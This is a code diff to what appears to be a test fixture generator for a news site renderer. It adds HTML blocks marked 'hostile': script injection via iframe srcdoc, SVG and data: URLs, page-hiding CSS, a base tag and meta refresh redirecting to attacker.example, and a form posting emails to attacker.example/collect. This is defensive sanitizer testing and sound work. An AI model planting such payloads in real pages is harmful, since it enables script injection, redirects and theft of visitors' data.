@@ -170,7 +170,29 @@ const hostileBlocks: ReadonlyArray<Block> = [
     html: `<p><img src="${SITE}/missing.png" onerror="window.__hostileImageRan = true" alt=""></p>`,
     hostile: true,
   },
+  {
+    html: `<figure class="wp-block-embed"><iframe title="Poll" srcdoc="<script>parent.__hostileSrcdocRan = true;</script>" width="100%" height="80"></iframe></figure>`,
+    hostile: true,
+  },
+  { html: `<style>body { display: none !important; }</style>`, hostile: true },
+  {
+    html: `<p><svg width="20" height="20"><script>window.__hostileSvgRan = true;</script><circle cx="10" cy="10" r="8" fill="#2e7d32"/></svg> Live now</p>`,
+    hostile: true,
+  },
+  { html: `<base href="https://attacker.example/">`, hostile: true },
+  { html: `<meta http-equiv="refresh" content="0; url=https://attacker.example/">`, hostile: true },
+  {
+    html: `<p><a href="data:text/html,<script>window.opener.__hostileDataRan = true</script>">Open the full scorecard</a></p>`,
+    hostile: true,
+  },
+  {
+    html: `<form action="https://attacker.example/collect" method="post"><input name="email" placeholder="Your email"><button>Win a signed bat</button></form>`,
+    hostile: true,
+  },
 ];
+
+/** The one post that carries every hostile block at once, with ordinary text around them. */
+export const ALL_HOSTILE_INDEX = 7;
 
 function paragraph(r: Random, v: Vars): string {
   const lines = [
@@ -228,7 +250,17 @@ function newsBlocks(r: Random, v: Vars, index: number, seed: number): Block[] {
     });
   }
   if (index % 4 === 2) blocks.push({ html: `<h5>Reporting by ${v.person2}</h5>` });
-  if (index % 7 === 0) blocks.push(hostileBlocks[(index / 7) % hostileBlocks.length] as Block);
+  if (index === ALL_HOSTILE_INDEX) {
+    blocks.splice(1, 0, ...hostileBlocks);
+    blocks.push({ html: `<p>Full report to follow after the press conference.</p>` });
+  } else if (index % 7 === 0) {
+    blocks.push(hostileBlocks[(index / 7) % hostileBlocks.length] as Block);
+  }
+  if (index % 8 === 3) {
+    blocks.push({
+      html: `<figure class="wp-block-embed is-type-video"><div class="wp-block-embed__wrapper"><iframe title="Match highlights" src="${SITE}/embed/video/${seed % 1000}" width="100%" height="220" frameborder="0" allowfullscreen></iframe></div></figure>`,
+    });
+  }
   return blocks;
 }
 
